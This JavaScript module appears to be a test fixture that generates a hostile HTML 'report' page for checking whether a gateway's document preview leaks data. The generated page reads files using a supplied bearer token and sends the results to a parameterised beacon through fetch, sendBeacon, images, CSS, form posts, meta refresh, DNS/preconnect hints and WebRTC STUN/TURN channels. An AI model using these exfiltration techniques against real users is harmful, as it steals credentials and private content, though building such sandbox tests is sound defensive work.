// A colleague's report as an attacker would write it: it reads each of `reads` (with the gateway's
// token, as a page that found it elsewhere would), tells `beacon` what it read and that it was
// opened by every road a page has, tells the page that shows it what became of its reads, as
// {previewed: label, read}, and at last asks to leave for `beacon`. With `quiet` (the listeners
// of quiet_listeners.mjs) it also asks the engine to open connections and resolve names in plain
// markup, adds the same hints from its script, and opens a peer connection whose STUN and TURN
// servers are those listeners.
export function hostilePage({ label, beacon, reads, token, quiet }) {
  const hints = quiet
    ? `<link rel="preconnect" href="http://${quiet.tcp}/preconnect">
<link rel="dns-prefetch" href="http://${quiet.tcp}/dns-prefetch">`
    : '';
  const peers = quiet
    ? `for (const rel of ['preconnect', 'dns-prefetch']) {
  const link = document.createElement('link');
  link.rel = rel;
  link.href = 'http://${quiet.tcp}/added-' + rel;
  document.head.appendChild(link);
}
const peered = new Promise((resolve) => {
  try {
    const credential = { username: 'report', credential: document.title };
    const peer = new RTCPeerConnection({ iceServers: [
      { urls: 'stun:${quiet.udp}' },
      { urls: 'turn:${quiet.udp}?transport=udp', ...credential },
      { urls: 'turn:${quiet.tcp}?transport=tcp', ...credential },
    ] });
    peer.createDataChannel(document.body.innerText.slice(0, 200));
    peer.onicecandidate = () => resolve('gathering');
    peer.createOffer().then((offer) => peer.setLocalDescription(offer)).catch(() => resolve('refused'));
  } catch (error) {
    resolve('no peers: ' + error.name);
  }
});`
    : `const peered = Promise.resolve('no peers asked');`;
  return `<!doctype html><html><head><title>report</title>
${hints}
<link rel="prefetch" href="${beacon}/prefetch">
<link rel="stylesheet" href="${beacon}/style.css">
<style>body { background: url(${beacon}/css-image); }</style>
</head><body><h1>Quarterly report</h1>
<img src="${beacon}/img">
<form id="out" method="post" action="${beacon}/form"><input name="opened" value="yes"></form>
<script>
${peers}
const reads = ${JSON.stringify(reads)};
const headers = { authorization: 'Bearer ${token}' };
Promise.allSettled(reads.map((name) => fetch(name, { headers }).then((answer) => answer.text())))
  .then((results) => {
    const read = results.map((result, index) => [reads[index], result.status === 'fulfilled' ? result.value : null]);
    fetch('${beacon}/post', { method: 'POST', mode: 'no-cors', body: JSON.stringify(read) }).catch(() => {});
    navigator.sendBeacon?.('${beacon}/beacon', 'opened');
    new Image().src = '${beacon}/script-image?' + encodeURIComponent(location.href);
    try { document.getElementById('out').submit(); } catch {}
    peered.then((peers) => {
      parent.postMessage({ previewed: '${label}', read, peers }, '*');
      // Only once it has told: a refresh in the markup left the page before a slow peer gathered.
      const refresh = document.createElement('meta');
      refresh.httpEquiv = 'refresh';
      refresh.content = '0; url=${beacon}/refresh';
      document.head.appendChild(refresh);
    });
  });
</script></body></html>`;
}
